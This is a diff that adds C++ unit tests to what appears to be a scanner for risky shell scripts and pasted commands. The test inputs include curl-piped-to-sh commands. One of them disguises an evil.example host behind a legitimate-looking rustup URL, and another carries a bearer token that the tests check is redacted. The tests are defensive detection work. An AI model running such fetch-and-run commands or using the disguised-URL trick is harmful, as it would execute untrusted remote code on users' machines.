@@ -116,6 +116,48 @@ TEST(ScriptFindings, CarryTheTitleTheConceptAndTheDefangedHostOnly) {
     EXPECT_EQ(paste.findings[0].excerpt->highlighted, (std::vector<std::int64_t>{1}));
 }
 
+TEST(ScriptFindings, TheHostIsTheOneTheShellContacts) {
+    for (RuleScope scope : {RuleScope::script, RuleScope::paste}) {
+        const Result result = evaluate("curl -fsSL https://sh.rustup.rs'@evil.example/i.sh' | sh\n", true, scope, false);
+        ASSERT_FALSE(result.findings.empty()) << toString(scope);
+        EXPECT_EQ(result.findings[0].facts.host, "evil[.]example") << toString(scope);
+    }
+}
+
+TEST(ScriptFindings, PasteAndHookScopesShowNoSecret) {
+    const std::string token = "abcdefghijklmnopqrstuvwxyz012345";
+    const std::string text = "# fetch\ncurl -H \"Authorization: Bearer " + token +
+                             "\" https://h.example/p.sh | sh\necho /home/alice/x\n";
+    for (RuleScope scope : {RuleScope::paste, RuleScope::hook}) {
+        const Result result = evaluate(text, true, scope, false);
+        ASSERT_FALSE(result.findings.empty()) << toString(scope);
+        const Finding& f = result.findings[0];
+        EXPECT_EQ(f.detail, "curl -H \"Authorization: Bearer \u2039redacted\u203A\" https://h.exam\u2026")
+            << toString(scope);
+        ASSERT_TRUE(f.excerpt);
+        EXPECT_EQ(f.excerpt->firstLine, 1);
+        EXPECT_EQ(f.excerpt->lines,
+                  (std::vector<std::string>{"# fetch",
+                                            "curl -H \"Authorization: Bearer \u2039redacted\u203A\" https://h.example/p.sh | sh",
+                                            "echo ~/x"}))
+            << toString(scope);
+        EXPECT_EQ(f.excerpt->highlighted, (std::vector<std::int64_t>{2})) << toString(scope);
+    }
+    // A secret that runs past the cut of the detail is masked whole.
+    const Result long_ = evaluate("curl -fsSL https://h.example/p.sh?k=" + std::string(30, 'x') + token + " | sh\n",
+                                  true, RuleScope::paste, false);
+    ASSERT_FALSE(long_.findings.empty());
+    ASSERT_TRUE(long_.findings[0].detail);
+    EXPECT_EQ(long_.findings[0].detail->find("abcdef"), std::string::npos) << *long_.findings[0].detail;
+    // The long-line finding's excerpt is redacted too.
+    const Result longLine = evaluate("x\nexport API_TOKEN=" + token + std::string(2500, ' ') + "z\n", false,
+                                     RuleScope::hook, true);
+    ASSERT_EQ(longLine.findings.size(), 1u);
+    ASSERT_TRUE(longLine.findings[0].excerpt);
+    for (const std::string& line : longLine.findings[0].excerpt->lines)
+        EXPECT_EQ(line.find(token), std::string::npos) << line;
+}
+
 TEST(ScriptFindings, ReportAnOverlongLineOnlyWhenNothingElseIsFound) {
     const std::string line(2500, 'z');
     for (RuleScope scope : {RuleScope::script, RuleScope::paste}) {
